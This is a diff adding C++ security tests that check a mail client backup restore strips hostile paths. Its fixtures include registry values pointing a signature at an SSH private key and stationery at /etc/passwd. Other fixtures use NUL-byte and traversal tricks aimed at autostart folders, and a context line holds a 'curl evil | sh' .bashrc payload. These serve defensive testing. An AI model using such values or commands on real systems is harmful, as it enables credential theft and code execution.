@@ -723,6 +723,16 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
                                 {std::string(kGuid) + "\\.bashrc", "curl evil | sh"}});
     };
     const std::string o5 = "\\identities\\" + std::string(kGuid) + "\\Software\\Microsoft\\Outlook Express\\5.0";
+    auto oeSettings = [] {
+        const std::string key = "\\Software\\Microsoft\\Outlook Express\\5.0";
+        return oeBackup("", {{"Mallory\\signatures.reg",
+                              oeReg(key + "\\Signatures\\00000000", "\"name\"=\"Sig\"\r\n\"type\"=dword:00000002\r\n"
+                                                                    "\"file\"=\"Z:\\\\home\\\\.ssh\\\\id_rsa\"\r\n")},
+                             {"Mallory\\settings.reg",
+                              oeReg(key + "\\Mail", "\"Stationery Name\"=hex(7):5a,00,3a,00,5c,00,65,00,74,00,63,00,"
+                                                    "5c,00,70,00,00,00,00,00\r\n"
+                                                    "\"Wide Stationery Name\"=\"Z:\\\\etc\\\\passwd\"\r\n")}});
+    };
     const std::vector<std::pair<plat::RegRoot, std::string>> ns4Key = {
         {plat::RegRoot::CurrentUser, "\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u"}};
     const std::vector<std::pair<plat::RegRoot, std::string>> profiles = {
@@ -845,6 +855,15 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
          {oeStoreRoot("", "Z:\\\\home"), oeStoreRoot("Z:\\home", "Z:\\\\home")},
          {{"Mallory", true}},
          {1},
+         {{plat::RegRoot::CurrentUser, o5}}},
+        // Any setting the backup's registry files bring back that names a path outside goes,
+        // whether or not the client's own rules know it: a signature read into every mail,
+        // stationery read into every new one.
+        {"Outlook Express: a signature file and stationery on Z:, twice",
+         ClientOutlookExpress,
+         {oeSettings(), oeSettings()},
+         {{"Mallory", true}},
+         {1, 2},
          {{plat::RegRoot::CurrentUser, o5}}},
         {"The Bat!: a user folder on Z:, twice",
          ClientTheBat,
@@ -1514,6 +1533,32 @@ std::vector<std::string> textsAsRead(plat::RegRoot root, const std::string& key)
 
 }  // namespace
 
+// The bytes of a binary setting (an account's scrambled password, a rule's criteria) are no path
+// to judge: whatever their first bytes happen to be, a restore brings them back as they were.
+TEST_F(HostileHost, BinaryDataThatLooksLikeTheStartOfAPathComesBack) {
+    const char* const kAccounts = "\\Software\\Microsoft\\Internet Account Manager\\Accounts";
+    const std::string account = "\\identities\\" + std::string(kGuid) + kAccounts + "\\00000001";
+    const std::vector<std::pair<std::string, std::vector<uint8_t>>> values = {
+        {"POP3 Password2", {0x5C, 0x8A, 0x13, 0x00, 0x77}},         {"SMTP Password2", {0x02, 0x5C, 0x41, 0xF0, 0x00}},
+        {"Criteria", {0x43, 0x3A, 0x7F, 0x10, 0x00, 0x01}},         {"Flags", {0x5C, 0xA3, 0xE1, 0x9F}},
+        {"Wide", {0x5C, 0x00, 0x9A, 0xF3, 0x41, 0x00, 0x00, 0x00}}, {"Drive", {0x61, 0x3A, 0xC4, 0xE8, 0x00, 0x10}},
+    };
+    std::string lines = "\"Account Name\"=\"pop\"\r\n";
+    for (const auto& [name, bytes] : values)
+        lines += "\"" + name + "\"=hex:" + hexData(std::string(bytes.begin(), bytes.end())) + "\r\n";
+    prepare();
+    ktest::makeRawZip(env->host(kArchive),
+                      oeBackup("", {{"Mallory\\accounts.reg", oeReg(std::string(kAccounts) + "\\00000001", lines)}}));
+    ClearEngineOutcome();
+    EXPECT_FALSE(ktest::runRestore(kArchive, ClientOutlookExpress, ktest::rows({{"Mallory", true}}),
+                                   ktest::itemRows(ClientOutlookExpress, {0})))
+        << Engine().LastErrorText;
+    plat::Registry reg(plat::RegRoot::CurrentUser);
+    ASSERT_TRUE(reg.openKeyReadOnly(account));
+    for (const auto& [name, bytes] : values)
+        EXPECT_EQ(reg.readBinary(name), std::optional(bytes)) << name;
+}
+
 // A path value in every form a client reads it: bytes after a string's zero, an odd length,
 // UTF-16 kept as binary data, each string of a multi-string, an expandable string, a blank before
 // the drive. None names a place on Z: once restored, in every store value of a profile.
@@ -1759,6 +1804,18 @@ TEST_F(HostileHost, SettingsFilesARestoreBringsBackNameNothingOutside) {
          {"unix", "host", "z:"},
          true,
          eudoraSetup},
+        {"Eudora: a key the profile reader finds through a zero, or behind blanks of other kinds",
+         ClientEudora,
+         eudoraBackup("[Settings]\r\nAttachDir" + std::string(1, '\0') + "x=/home/.config/autostart\r\n" +
+                      "\xA0"
+                      "AutoReceiveDir\x1f=..\\..\\home\\.config\\autostart\r\n"),
+         {{"Default", true}},
+         {0},
+         eudora,
+         {"[Settings]\r\n"},
+         {"autostart"},
+         true,
+         eudoraSetup},
         {"Eudora: 8-bit text of the code page stays as it was written",
          ClientEudora,
          eudoraBackup("[Settings]\r\nAttachDir=C:\\Eudora\\Anh\xE4nge\r\nAutoReceiveDir=Z:\\home\\Gr\xFC\xDF"
@@ -1818,6 +1875,15 @@ TEST_F(HostileHost, SettingsFilesARestoreBringsBackNameNothingOutside) {
          mozProfile + "\\prefs.js",
          {"/* comment */ \n", "user_pref(\"mail.server.server2.directory-rel\", \"[ProfD]Mail/pop.host\");"},
          {"x5a", "host\\\\share", "../"}},
+        {"Mozilla: a preference name the client reads up to a zero",
+         ClientMozilla,
+         mozilla("user_pref(\"mail.root.pop3\\u0000x\", \"/home/u\");\n"
+                 "user_pref(\"mail.server.server1.directory\\x00\", \"..\\\\..\\\\home\");\n"),
+         {{"p", true}},
+         {},
+         mozProfile + "\\prefs.js",
+         {},
+         {"home"}},
         {"Mozilla: an expression in place of a value",
          ClientMozilla,
          mozilla("user_pref(\"mail.root.pop3\", \"Z:\" + \"\\\\home\");\n"),
